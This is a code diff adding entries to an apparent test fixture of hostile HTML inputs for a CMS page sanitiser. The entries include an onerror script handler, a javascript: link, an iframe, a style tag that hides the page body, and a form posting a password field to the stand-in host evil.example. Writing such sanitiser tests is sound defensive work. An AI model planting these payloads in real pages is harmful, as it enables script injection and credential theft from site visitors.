@@ -12,6 +12,9 @@ const HOSTILE_HTML = [
   `<img src="missing-picture.png" alt="" onerror="window.__pageInjected = 'onerror'">`,
   `<a href="javascript:window.__pageInjected = 'link'">点此领取</a>`,
   `<iframe src="about:blank"></iframe>`,
+  `<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciLz4=" alt="">`,
+  `<style>.cms-page-body { display: none }</style>`,
+  `<form action="https://evil.example/collect"><input name="password"></form>`,
 ].join('')
 
 const SERVICE_TABLE =
